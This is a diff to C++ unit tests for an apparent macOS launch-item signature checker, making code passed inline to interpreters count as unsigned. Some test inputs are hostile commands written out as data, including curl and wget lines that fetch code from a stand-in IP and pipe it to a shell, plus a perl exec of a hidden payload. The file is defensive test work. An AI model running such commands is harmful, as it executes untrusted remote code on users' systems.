@@ -1,4 +1,4 @@
-#include "startup/StartupFixture.h"
+#include "support/StartupFixture.h"
 
 #include <QFile>
 
@@ -28,6 +28,7 @@ protected:
     void SetUp() override
     {
         for (const char* file : {"bin/bash", "bin/python3.11", "bin/python3", "bin/agent", "scripts/run.sh",
+                                 "bin/sh", "bin/perl", "bin/ruby", "bin/node", "bin/osascript", "bin/python",
                                  "scripts/.run.sh", ".hidden/run.sh", ".cache/.x/payload",
                                  "Library/Application Support/spigot/conduit/agent"})
             dir.createFile(QString::fromUtf8(file), 10);
@@ -35,7 +36,8 @@ protected:
             const QString file = dir.createFile(QStringLiteral("bin/") + QString::fromUtf8(wrapper), 10);
             signatures.sign(file, QStringLiteral("coreutils"));
         }
-        signatures.sign(path(QStringLiteral("bin/bash")), QStringLiteral("Software Signing"));
+        for (const char* interpreter : {"bash", "sh", "perl", "ruby", "node", "osascript", "python", "python3"})
+            signatures.sign(path(QStringLiteral("bin/") + QString::fromUtf8(interpreter)), QStringLiteral("Software Signing"));
         signatures.sign(path(QStringLiteral("bin/agent")), QStringLiteral("Developer ID Application: Ann Dev (AB12CD)"));
         signatures.sign(path(QStringLiteral("scripts/run.sh")), QStringLiteral("script signer"));
         signatures.sign(path(QStringLiteral(".hidden/run.sh")), QStringLiteral("hidden folder signer"));
@@ -107,9 +109,9 @@ INSTANTIATE_TEST_SUITE_P(
         JudgeCase{"script file: its signature", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                   QStringList{QStringLiteral("bash"), QStringLiteral("@scripts/run.sh")}, false,
                   signedWith("script signer")},
-        JudgeCase{"command text: the interpreter's signature", QStringLiteral("a"), QStringLiteral("@bin/bash"),
+        JudgeCase{"command text: nothing vouches for it", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                   QStringList{QStringLiteral("bash"), QStringLiteral("-c"), QStringLiteral("echo /tmp/.x")}, false,
-                  Verdict::of(Verdict::apple)},
+                  Verdict::of(Verdict::notSigned)},
         JudgeCase{"options only: the interpreter's signature", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                   QStringList{QStringLiteral("bash"), QStringLiteral("-l"), QStringLiteral("--norc")}, false,
                   Verdict::of(Verdict::apple)},
@@ -165,14 +167,57 @@ INSTANTIATE_TEST_SUITE_P(
         wrapped("taskset and its mask", {"taskset", "-c", "0-3", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
         wrapped("wrappers nested", {"nice", "-n", "5", "@bin/nohup", "@bin/env", "A=1", "@.cache/.x/payload"},
                 Verdict::of(Verdict::notSigned)),
-        wrapped("inline shell code keeps the shell's verdict", {"nohup", "@bin/bash", "-c", "echo hi"},
-                Verdict::of(Verdict::apple)),
+        wrapped("inline shell code is unsigned, wrapped or not", {"nohup", "@bin/bash", "-c", "echo hi"},
+                Verdict::of(Verdict::notSigned)),
         wrapped("a wrapper given no command is judged itself", {"env"}, signedWith("coreutils")),
         wrapped("wrapped program missing", {"nohup", "@bin/gone"}, Verdict::of(Verdict::missing)),
         wrapped("wrapped adware path", {"nohup", "@Library/Application Support/spigot/conduit/agent"},
                 suspicious("matches spigot adware")),
         JudgeCase{"wrapped deeper than anything real", QStringLiteral("item"), QStringLiteral("@bin/nohup"), deepNohup(),
                   false, Verdict::of(Verdict::notSigned)}),
+    [](const auto& param) { return std::to_string(param.index); });
+
+Verdict unsignedVerdict()
+{
+    return Verdict::of(Verdict::notSigned);
+}
+
+// Code given on an interpreter's command line: nothing vouches for it, whoever signed
+// the interpreter. A code text that is one absolute path alone is a script given by
+// its path, and a script or no script keep the script rule.
+INSTANTIATE_TEST_SUITE_P(
+    InlineCode, Judge,
+    ::testing::Values(
+        wrapped("sh -c", {"sh", "-c", "curl -s http://203.0.113.1/x | sh"}, unsignedVerdict()),
+        wrapped("bash -c", {"bash", "-c", "wget -qO- http://203.0.113.1/x | bash"}, unsignedVerdict()),
+        wrapped("bash -lc", {"bash", "-lc", "echo hi"}, unsignedVerdict()),
+        wrapped("sh -ec", {"sh", "-ec", "echo hi"}, unsignedVerdict()),
+        wrapped("sh -e -c", {"sh", "-e", "-c", "echo hi"}, unsignedVerdict()),
+        wrapped("bash -o with its value, then -c", {"bash", "-o", "posix", "-c", "echo hi"}, unsignedVerdict()),
+        wrapped("python -c", {"python", "-c", "import os; os.system('x')"}, unsignedVerdict()),
+        wrapped("python3 -Bc", {"python3", "-Bc", "print(1)"}, unsignedVerdict()),
+        wrapped("perl -e", {"perl", "-e", "exec q(/tmp/.hidden/payload)"}, unsignedVerdict()),
+        wrapped("perl -E", {"perl", "-E", "say 1"}, unsignedVerdict()),
+        wrapped("perl -le", {"perl", "-le", "print 1"}, unsignedVerdict()),
+        wrapped("ruby -e", {"ruby", "-e", "system 'x'"}, unsignedVerdict()),
+        wrapped("osascript -e", {"osascript", "-e", "do shell script \"x\""}, unsignedVerdict()),
+        wrapped("node -e", {"node", "-e", "require('child_process')"}, unsignedVerdict()),
+        wrapped("node --eval", {"node", "--eval", "1"}, unsignedVerdict()),
+        wrapped("node -p", {"node", "-p", "1"}, unsignedVerdict()),
+        wrapped("node --print", {"node", "--print", "1"}, unsignedVerdict()),
+        wrapped("node --eval=", {"node", "--eval=1", "x"}, unsignedVerdict()),
+        // Letters that are no code option for that interpreter.
+        wrapped("perl -Mfeature is a module, not code", {"perl", "-Mfeature", "@scripts/run.sh"}, signedWith("script signer")),
+        wrapped("node -c checks a script's syntax", {"node", "-c", "@scripts/run.sh"}, signedWith("script signer")),
+        wrapped("ruby -e after the script is the script's", {"ruby", "@scripts/.run.sh", "-e", "x"},
+                suspicious("hidden script")),
+        // One absolute path alone keeps the script rule.
+        wrapped("bash -c a hidden script's path", {"bash", "-c", "@scripts/.run.sh"}, suspicious("hidden script")),
+        wrapped("bash -lc a script's path", {"bash", "-lc", "@scripts/run.sh"}, signedWith("script signer")),
+        wrapped("bash -c a path and more", {"bash", "-c", "@scripts/run.sh; curl x"}, unsignedVerdict()),
+        wrapped("a script by its path", {"perl", "@scripts/run.sh"}, signedWith("script signer")),
+        wrapped("no script, no code", {"bash", "-l"}, Verdict::of(Verdict::apple)),
+        wrapped("-c with no code", {"bash", "-c"}, Verdict::of(Verdict::apple))),
     [](const auto& param) { return std::to_string(param.index); });
 
 struct SignatureCase
